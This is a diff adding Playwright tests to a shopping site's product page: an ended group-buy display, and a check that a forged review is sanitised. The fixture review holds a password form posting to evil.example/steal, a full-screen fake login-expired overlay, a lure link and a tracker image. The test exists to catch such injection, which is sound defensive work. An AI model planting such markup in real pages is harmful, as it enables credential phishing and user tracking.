@@ -97,6 +97,15 @@ test.describe('product page', () => {
     expect(sentParams(seen, 'SubCarts')[0]).toMatchObject({ userId: account.id, carts: expect.any(Number), is_groupbuy: 1 });
   });
 
+  test('an ended group buy shows its ended state: "团购结束", the difference promised, no cart button', async ({ page }) => {
+    await openAsGuest(page, '/product-detail/2015');
+    const p = product(page);
+    // List price 100; the group reached its second step (80) before it ended.
+    await expect(p.locator('.group-buy .next')).toHaveText('团购结束可返差价20元');
+    await expect(footer(page).getByRole('button', { name: '团购结束' })).toBeVisible();
+    await expect(footer(page).getByRole('button', { name: '加入购物车' })).toHaveCount(0);
+  });
+
   test('a shared link carries the sharer and the days since the share into the cart line', async ({ page, request }) => {
     const account = await registerAccount(request, 'pw123456');
     const seen = watchRequests(page, ['JoinCart']);
@@ -119,6 +128,32 @@ test.describe('product page', () => {
     await expect(reviews.filter({ hasText: '学书人' }).locator('img.avatar')).toHaveAttribute('src', 'assets/imgs/default_avatar.png');
     await expect(product(page).locator('.review .body img[onerror]')).toHaveCount(0);
     expect(await page.evaluate(() => (window as any).__reviewScriptRan)).toBeUndefined();
+  });
+
+  test('a review stored with a login form, a full-screen notice, an outside link and a tracker shows as text and the server\'s pictures', async ({ page }) => {
+    const forged =
+      '<p>好评</p><form action="https://evil.example/steal"><input type="password" placeholder="密码"><button>登录</button></form>' +
+      '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">系统提示：登录已过期，请点击重新登录</div>' +
+      '<a href="https://evil.example/">点此领奖</a><img src="https://tracker.example/t.gif"><img src="/media/mall/goods-brush.jpg" style="width:900px">';
+    await routeKey(page, 'GetCommentInfo', async (route) => {
+      const reply = await (await route.fetch()).json();
+      reply.data[0] = { ...reply.data[0], commentTxt: forged };
+      await route.fulfill({ json: reply });
+    });
+    const outside: string[] = [];
+    page.on('request', (request) => {
+      if (/evil\.example|tracker\.example/.test(request.url())) outside.push(request.url());
+    });
+    await openProduct(page, null, '/product-detail/2001');
+    const body = product(page).locator('.review .body').first();
+    await expect(body).toHaveText('好评登录系统提示：登录已过期，请点击重新登录点此领奖');
+    await expect(body.locator('form, input, button, div, a, [style]')).toHaveCount(0);
+    await expect(body.locator('img')).toHaveCount(1);
+    await expect(body.locator('img')).toHaveAttribute('src', '/media/mall/goods-brush.jpg');
+    // Nothing covers the page: the product's own buttons still take taps.
+    await expect(footer(page).getByRole('button', { name: '加入购物车' })).toBeVisible();
+    expect(await body.evaluate((el) => [...el.querySelectorAll('*')].some((e) => getComputedStyle(e).position === 'fixed'))).toBe(false);
+    expect(outside).toEqual([]);
   });
 
   test('a guest sees the product and is sent to the login screen by the cart and the sheet', async ({ page }) => {
